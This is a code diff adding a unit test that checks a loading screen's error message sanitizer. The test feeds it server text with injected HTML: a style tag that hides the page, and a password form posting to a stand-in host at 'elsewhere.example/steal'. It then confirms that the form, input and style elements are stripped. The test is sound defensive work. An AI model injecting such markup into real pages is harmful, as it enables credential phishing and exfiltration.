@@ -81,6 +81,16 @@ describe('loading screens', () => {
     expect(paragraph.innerHTML).not.toMatch(/onerror|script/);
   });
 
+  it('the server’s text on the forbidden screen keeps no form, input or style element', () => {
+    const message = new LoadingMessage('serevan');
+    const error = 'Confirm <b>first</b><style>body{display:none}</style><form action="https://elsewhere.example/steal"><input type="password" name="p"><textarea></textarea></form>';
+    message.response(JSON.stringify({ reason: 'unconfirmed', error }));
+    message.forbidden();
+    const paragraph = main().querySelector('p')!;
+    expect(paragraph.querySelector('b')?.textContent).toBe('first');
+    expect(paragraph.querySelectorAll('form, input, textarea, style')).toHaveLength(0);
+  });
+
   it('the sign-in link keeps this page’s whole address, "&" included, in its return address', () => {
     history.replaceState(null, '', '/run_offline.html?a=1&b=2#x');
     new LoadingMessage('serevan').unauthorized();
